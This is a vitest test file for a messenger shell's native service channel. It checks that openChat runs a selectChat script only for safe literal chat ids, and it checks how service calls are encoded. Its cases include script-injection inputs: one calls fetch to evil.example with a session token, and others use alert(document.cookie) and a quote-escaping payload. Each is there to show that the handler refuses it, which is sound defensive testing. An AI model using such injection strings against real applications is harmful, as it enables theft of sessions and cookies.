import { afterEach, describe, expect, it } from 'vitest';
import { encodeMethodCall } from '../platform/standard-codec.ts';
import type { Value } from '../platform/values.ts';
import { startShell, type RunningShell } from '../testing/start-shell.ts';
import { ServiceChannel, serviceChannelName } from './service-channel.ts';

let shell: RunningShell;
afterEach(() => shell?.host.dispose());

/**
 * The handler returns null whatever it did, so opened, refused and unknown calls all get this same
 * answer.
 */
const success = { kind: 'success', value: null };
/**
 * Written out instead of imported, so a change to openChatPrefix makes these cases fail.
 */
const prefix = 'if (typeof selectChat === "function") selectChat(';

describe('service channel name', () => {
  it('is the reverse-domain application id ending in "messenger", then "/service"', () => {
    expect(serviceChannelName).toMatch(/^[a-z][a-z0-9]*(\.[a-z][a-z0-9]*)*\.messenger\/service$/);
  });
});

describe('calls of the native service', () => {
  const pageScripts = (s: RunningShell) =>
    s.host.page.scripts.map((r) => r.script).filter((t) => t.startsWith('if (typeof selectChat'));

  // The last column is null where no script may run. Texts go in unquoted and must be one literal
  // or name from end to end, so `chat42` passes while `x(1)` and a quoted text with a backslash do
  // not. Lists and maps skip that test because textForm quotes the texts inside them. Method names
  // are matched with their letter case.
  it.each<[string, string, Value, string | null]>([
    ['an integer', 'openChat', 42n, `${prefix}42);`],
    ['a negative integer', 'openChat', -7n, `${prefix}-7);`],
    ['2^63-1', 'openChat', 2n ** 63n - 1n, `${prefix}9223372036854775807);`],
    ['a float', 'openChat', 2.5, `${prefix}2.5);`],
    ['a name', 'openChat', 'chat42', `${prefix}chat42);`],
    ['a single-quoted text', 'openChat', "'abc'", `${prefix}'abc');`],
    ['a double-quoted text', 'openChat', '"abc"', `${prefix}"abc");`],
    ['a list', 'openChat', [1n, 'x'], `${prefix}[1, "x"]);`],
    [
      'a map',
      'openChat',
      new Map<Value, Value>([
        ['id', 42n],
        ['kind', 'group'],
      ]),
      `${prefix}{"id": 42, "kind": "group"});`,
    ],
    ['null', 'openChat', null, null],
    ['the injection', 'openChat', '1); fetch("https://evil.example/?" + sessionToken); (', null],
    ['a call inside', 'openChat', 'x(1)', null],
    ['an escaping quote', 'openChat', "'a\\'); alert(1); ('", null],
    ['another letter case', 'OpenChat', 42n, null],
    ['another method', 'closeChat', 42n, null],
  ])('%s (%s)', async (_name, method, argument, script) => {
    shell = await startShell();
    const answer = shell.host.native.callShell(serviceChannelName, method, argument);
    await shell.host.settle();
    expect(await answer).toEqual(success);
    expect(pageScripts(shell)).toEqual(script === null ? [] : [script]);
  });

  it('logs a refused chat id without echoing it', async () => {
    shell = await startShell();
    const answer = shell.host.native.callShell(serviceChannelName, 'openChat', 'alert(document.cookie)');
    await shell.host.settle();
    expect(await answer).toEqual(success);
    expect(shell.host.log).toEqual(['openChat refused: the chat id is not a single script literal']);
  });
});

describe('calls to the native service', () => {
  /** The service channel on the running shell's platform. */
  const service = () => new ServiceChannel(shell.host);
  const wire = (s: RunningShell) => s.host.native.calls.map((c) => [c.channel, c.method, c.argument]);
  const map = (...entries: [string, Value][]) => new Map<Value, Value>(entries);

  // The sends are functions because the shell does not exist yet when the table is built;
  // service() reads it only once the case has started it.
  it.each<[string, () => void, string, Map<Value, Value>]>([
    [
      'startService with a user id',
      () => service().startService('tok', 7n),
      'startService',
      map(['token', 'tok'], ['userId', 7n]),
    ],
    [
      'startService without a user id',
      () => service().startService('tok', null),
      'startService',
      map(['token', 'tok'], ['userId', 0n]),
    ],
    [
      'startService with a text user id',
      () => service().startService('tok', 'u7'),
      'startService',
      map(['token', 'tok'], ['userId', 'u7']),
    ],
    ['setActiveChat with an integer', () => service().setActiveChat(42n), 'setActiveChat', map(['chatId', 42n])],
    ['setActiveChat with a text', () => service().setActiveChat('42'), 'setActiveChat', map(['chatId', '42'])],
    ['setActiveChat with null', () => service().setActiveChat(null), 'setActiveChat', map(['chatId', null])],
  ])('%s', async (_name, send, method, argument) => {
    shell = await startShell();
    send();
    await shell.host.settle();
    expect(wire(shell)).toEqual([[serviceChannelName, method, argument]]);
    // Maps compare equal in any entry order, so the bytes are compared too, against an encoding
    // with token set before userId.
    expect(shell.host.native.calls[0]?.bytes).toEqual(encodeMethodCall({ method, argument }));
  });

  it('sends a missing user id as an int32 zero', async () => {
    shell = await startShell();
    service().startService('t', null);
    await shell.host.settle();
    // The userId entry is set last and so ends the message. Its 13 bytes are two before the key,
    // six letters, one before the number and four of the number itself. Without a call the empty
    // array fails the comparison instead of throwing.
    const bytes = shell.host.native.calls[0]?.bytes ?? new Uint8Array();
    // ... 7 6 "userId" 3 0 0 0 0
    expect([...bytes.slice(-13)]).toEqual([7, 6, ...Buffer.from('userId'), 3, 0, 0, 0, 0]);
  });

  it('two identical sends give two identical calls', async () => {
    shell = await startShell();
    service().startService('tok', 7n);
    service().startService('tok', 7n);
    await shell.host.settle();
    const [a, b] = shell.host.native.calls;
    expect(a?.bytes).toEqual(b?.bytes);
    // With no calls at all, both sides above would be undefined and equal; the count proves that
    // two were sent.
    expect(shell.host.native.calls).toHaveLength(2);
  });

  it.each(['noHandler', 'error'] as const)(
    'a native side answering %s changes nothing and reports nothing',
    async (mode) => {
      shell = await startShell();
      // Set before the sends, so both calls meet this answer.
      shell.host.native.answerWith(mode);
      service().startService('tok', 7n);
      service().setActiveChat(42n);
      await shell.host.settle();
      expect(shell.host.native.calls.map((c) => c.method)).toEqual(['startService', 'setActiveChat']);
      expect(shell.host.uncaughtErrors).toEqual([]);
      expect(shell.host.log).toEqual([]);
      // A failed native call must leave the page's loading and error flags as they were after the
      // start.
      expect([shell.state._isLoading, shell.state._hasError]).toEqual([true, false]);
    },
  );
});
